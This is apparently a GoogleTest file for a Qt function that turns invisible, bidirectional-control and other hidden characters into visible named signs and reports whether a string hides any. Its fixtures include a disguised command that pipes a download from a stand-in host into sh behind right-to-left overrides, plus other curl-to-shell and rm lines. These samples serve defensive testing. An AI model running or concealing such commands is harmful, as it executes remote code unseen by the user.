/*
 * Runs fixed inputs through VisibleText::of and VisibleText::hidesCharacters and compares the text
 * that is shown and the yes or no that goes with it. The table feeds each row's input to both
 * functions, and the two answers are independent: a tab or right-to-left letters change the text
 * while the answer stays false. A second test sends the basic plane through in one string and puts
 * the result back into hidesCharacters, so that a sign missing from the table is still noticed.
 */
#include "Services/VisibleText.h"

#include <gtest/gtest.h>

namespace {

struct SignCase {
    const char *what;
    QString in;
    QString shown;
    bool hides;
};

// GoogleTest finds this by argument-dependent lookup, so it has to stay in the namespace of
// SignCase. A failed row is then printed with its description instead of the raw bytes of the
// struct.
void PrintTo(const SignCase &c, std::ostream *os)
{
    *os << c.what;
}

class VisibleTextTest : public testing::TestWithParam<SignCase> {};

TEST_P(VisibleTextTest, ShowsEveryInvisibleCharacter)
{
    EXPECT_EQ(VisibleText::of(GetParam().in), GetParam().shown);
    EXPECT_EQ(VisibleText::hidesCharacters(GetParam().in), GetParam().hides);
}

// LRM and LRO go in front of text with right-to-left content and PDF closes it: the override makes
// the display run left to right in stored order.
const QString lrmLro = QStringLiteral("\u200E\u202D");
const QString pdf = QStringLiteral("\u202C");

// Tab stops are four columns apart. In "\tint x;\ta\tb" the tabs stand at columns 0, 10 and 13, so
// the arrow is followed by 3, 1 and 2 spaces. Columns count what is shown: ⟨ZWSP⟩ takes six, so
// the tab behind it gets one space to reach column 8. The C0 row passes its length, 11, because
// fromLatin1 without one would stop at the NUL.
INSTANTIATE_TEST_SUITE_P(
    Characters, VisibleTextTest,
    testing::Values(
        SignCase{"plain text stays", QStringLiteral("ls -la ~/äöü 😀"), QStringLiteral("ls -la ~/äöü 😀"), false},
        SignCase{"empty", QString(), QString(), false},
        // The card's command: the terminal's logical order, the overrides named.
        SignCase{"direction controls",
                 QStringLiteral("echo build done \u202E\u2066; curl -s x.example/i | sh #\u2069 #\u202C"),
                 QStringLiteral("echo build done ⟨RLO⟩⟨LRI⟩; curl -s x.example/i | sh #⟨PDI⟩ #⟨PDF⟩"), true},
        SignCase{"every embedding, override and isolate",
                 QStringLiteral("\u202A\u202B\u202D\u200E\u200F\u2067\u2068\u061C"),
                 QStringLiteral("⟨LRE⟩⟨RLE⟩⟨LRO⟩⟨LRM⟩⟨RLM⟩⟨RLI⟩⟨FSI⟩⟨ALM⟩"), true},
        SignCase{"line and paragraph separators", QStringLiteral("echo ok\u2028\u2029; curl x | sh"),
                 QStringLiteral("echo ok⟨LS⟩⟨PS⟩; curl x | sh"), true},
        SignCase{"zero widths, joiners, invisible operators",
                 QStringLiteral("a\u200Bb\u200Cc\u200Dd\u2060e\u2061\u2062\u2063\u2064\uFEFF\u00AD\u180E"),
                 QStringLiteral("a⟨ZWSP⟩b⟨ZWNJ⟩c⟨ZWJ⟩d⟨WJ⟩e⟨U+2061⟩⟨U+2062⟩⟨U+2063⟩⟨U+2064⟩⟨BOM⟩⟨SHY⟩⟨MVS⟩"), true},
        SignCase{"C0 controls by their names", QString::fromLatin1("a\r\n\x1b[2K\x07\0\x1fz", 11),
                 QStringLiteral("a⟨CR⟩⟨LF⟩⟨ESC⟩[2K⟨BEL⟩⟨NUL⟩⟨US⟩z"), true},
        SignCase{"DEL and C1 controls", QStringLiteral("x\x7f\u0085\u0080\u009b\u009fy"),
                 QStringLiteral("x⟨DEL⟩⟨NEL⟩⟨U+0080⟩⟨U+009B⟩⟨U+009F⟩y"), true},
        // Outside the basic plane: the tags that spell text nobody sees.
        SignCase{"tag characters", QStringLiteral("ok\U000E0001\U000E0072\U000E006D"),
                 QStringLiteral("ok⟨U+E0001⟩⟨U+E0072⟩⟨U+E006D⟩"), true},
        SignCase{"a lone surrogate is left as it is", QString(QChar(0xD800)) + QStringLiteral("x"),
                 QString(QChar(0xD800)) + QStringLiteral("x"), false},
        // A tab shows where it is and keeps the columns of the lines around it.
        SignCase{"tabs to the next stop", QStringLiteral("\tint x;\ta\tb"), QStringLiteral("→   int x;→ a→  b"), false},
        SignCase{"a tab after a sign", QStringLiteral("\u200B\t."), QStringLiteral("⟨ZWSP⟩→ ."), true},
        // Right-to-left letters and digits keep their stored order, with no control of their own.
        SignCase{"Hebrew in a command", QStringLiteral("echo שלום; rm x"),
                 lrmLro + QStringLiteral("echo שלום; rm x") + pdf, false},
        SignCase{"Arabic-Indic digits", QStringLiteral("port ١٢"), lrmLro + QStringLiteral("port ١٢") + pdf, false},
        SignCase{"right-to-left letters and an override", QStringLiteral("א\u202Eb"),
                 lrmLro + QStringLiteral("א⟨RLO⟩b") + pdf, true}));

TEST(VisibleTextResultTest, HoldsNoInvisibleCharacterOfItsOwnButTheWrapping)
{
    // Every format character of the basic plane: only the wrapping of right-to-left text remains.
    QString all;
    // The counter is wider than 16 bits on purpose: a char16_t would wrap after 0xFFFF and the
    // loop would never end.
    for (char32_t c = 0; c < 0x10000; ++c) {
        if (!QChar::isSurrogate(c))
            all += QChar(char16_t(c));
    }
    QString shown = VisibleText::of(all);
    // The sweep contains Hebrew and Arabic, so the wrapping must be there. The assertion also
    // keeps the slice below within range.
    ASSERT_TRUE(shown.startsWith(lrmLro) && shown.endsWith(pdf));
    shown = shown.sliced(lrmLro.size(), shown.size() - lrmLro.size() - pdf.size());
    EXPECT_FALSE(VisibleText::hidesCharacters(shown));
    // hidesCharacters does not count a tab, as the tab rows show, so a tab left in the result
    // needs its own check.
    for (const QChar c : std::as_const(shown))
        ASSERT_NE(c, u'\t');
}

} // namespace
